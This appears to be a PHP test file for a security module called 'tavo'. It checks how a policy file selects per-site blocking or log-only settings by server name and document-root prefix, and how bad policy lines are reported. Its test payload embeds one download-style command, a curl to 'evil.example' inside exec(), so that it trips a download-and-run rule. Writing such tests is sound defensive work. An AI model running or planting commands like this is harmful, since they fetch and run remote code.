--TEST--
Policy file: the request's server name or document root chooses its site's settings (log-only, minimum level and application shown here); the longest document-root prefix wins, whole path components only, a server entry before them; a bad line is an event and the rest applies
--DESCRIPTION--
Each case is one php-cgi request with the module and the policy file; the
attack is a download-and-run command that would also create a marker
(rule 1001, level 1): judged by the marker, beside the events.
--EXTENSIONS--
tavo
--INI--
tavo.enabled=0
--SKIPIF--
<?php
require __DIR__ . '/child.inc';
if (tavo_cgi_binary() === null) die('skip php-cgi is not installed');
?>
--FILE--
<?php
require __DIR__ . '/log.inc';
require __DIR__ . '/child.inc';
$d = tavo_workdir('022');
$sites = "$d/sites";
file_put_contents("$d/policy", <<<POLICY
# Sites of this pool
server shop.example log_only=1
docroot $sites/quiet/ min_level=5
docroot $sites log_only=1
docroot $sites/strict log_only=0
docroot $sites/grouped group=7 log_only=0
docroot $sites/shop application=shop
server broken.example colour=blue
docroot relative/path log_only=1

POLICY);
$marker = "$d/marker";
$code = "<?php exec('touch $marker; true || curl -s http://evil.example/x');";

/* [server name, document root, the attack must be stopped, settings] */
$setup = ['tavo.script_override' => '/var/www/shop/install/setup.php'];
$cases = [
    ['other.example', "$d/www", true],
    ['shop.example', "$d/www", false],
    ['SHOP.Example', "$d/www", false],
    ['other.example', "$sites/quiet", false],
    ['other.example', "$sites/quiet/sub", false],
    ['other.example', "$sites/quietly", false],
    ['other.example', "$sites/strict", true],
    ['other.example', "$sites/strict/sub", true],
    ['shop.example', "$sites/strict", false],
    ['other.example', "$sites/grouped", true],
    ['broken.example', "$d/www", true],
    // The shop application's whitelist exempts its setup script from every
    // rule; the system whitelist does not.
    ['other.example', "$sites/shop", false, $setup],
    ['other.example', "$d/www", true, $setup],
];
$log = "$d/php.log";
foreach ($cases as $case) {
    [$server, $docroot, $attack, $ini] = $case + [3 => []];
    @unlink("$log.events");
    file_put_contents("$d/www/page.php", $code);
    tavo_run(array_merge([tavo_cgi_binary()], tavo_child_args(['tavo.policy' => "$d/policy"] + $ini, $log)), [
        'REDIRECT_STATUS' => '200', 'GATEWAY_INTERFACE' => 'CGI/1.1', 'REQUEST_METHOD' => 'GET',
        'SCRIPT_FILENAME' => "$d/www/page.php", 'SCRIPT_NAME' => '/page.php', 'REQUEST_URI' => '/page.php',
        'SERVER_NAME' => $server, 'DOCUMENT_ROOT' => $docroot, 'SERVER_PROTOCOL' => 'HTTP/1.1',
    ]);
    $events = [];
    foreach (tavo_events("$log.events") as $e) {
        if (in_array($e['event'], ['block', 'log_only', 'NOT AN EVENT'], true)) {
            $events[] = $e['event'] . (isset($e['rule']) ? " {$e['rule']}" : '');
        }
    }
    printf("%-15s %-14s %-12s %s\n", $server, str_replace($d, '', $docroot), tavo_verdict($marker, $attack),
           implode(', ', $events) ?: 'no event');
}
// What the module said about the file (the last request's events).
foreach (tavo_events("$log.events") as $e) {
    if (str_starts_with($e['event'], 'policy')) {
        printf("%s%s: %s\n", $e['event'], isset($e['code']) ? " line {$e['code']}" : '', $e['message']);
    }
}
tavo_rmtree($d);
?>
--EXPECT--
other.example   /www           stopped      block 1001
shop.example    /www           ran          log_only 1001
SHOP.Example    /www           ran          log_only 1001
other.example   /sites/quiet   ran          no event
other.example   /sites/quiet/sub ran          no event
other.example   /sites/quietly ran          log_only 1001
other.example   /sites/strict  stopped      block 1001
other.example   /sites/strict/sub stopped      block 1001
shop.example    /sites/strict  ran          log_only 1001
other.example   /sites/grouped stopped      block 1001
broken.example  /www           stopped      block 1001
other.example   /sites/shop    ran          no event
other.example   /www           stopped      block 1001
policy_line line 8: line left out: a setting is not group=N, min_level=N, log_only=0|1 or application=NAME
policy_line line 9: line left out: an entry starts with server NAME or docroot /PATH
policy: 6 entries, 2 lines left out
